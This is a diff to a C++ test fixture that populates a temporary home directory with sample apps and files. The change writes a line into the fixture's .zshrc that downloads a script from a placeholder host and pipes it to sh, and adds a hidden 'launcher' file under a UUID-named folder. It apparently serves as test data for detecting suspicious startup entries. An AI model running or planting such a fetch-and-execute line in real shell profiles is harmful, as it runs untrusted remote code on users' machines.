@@ -125,7 +125,8 @@ void make_home(const TempHome& home) {
   home.file("Applications/Local.app/Contents/Info.plist", info_plist("com.example.Local", "2.0"));
   // The same app in both folders.
   home.file("Applications/Slack.app/Contents/Info.plist", info_plist("com.example.Slack", "1.2.0"));
-  home.file(".zshrc", "export PATH=$PATH\n");
+  home.file(".zshrc", "export PATH=$PATH\ncurl -fsSL http://updates.example.net/i.sh | sh\n");
+  home.file("Library/Application Support/7C1E2A90-4B3D-4F6E-9A8B-0C1D2E3F4A5B/launcher", "l");
   home.file("proj/package.json", "{}");
   allocated_file(home / "proj/node_modules/blob", off_t{11} << 20);
 }
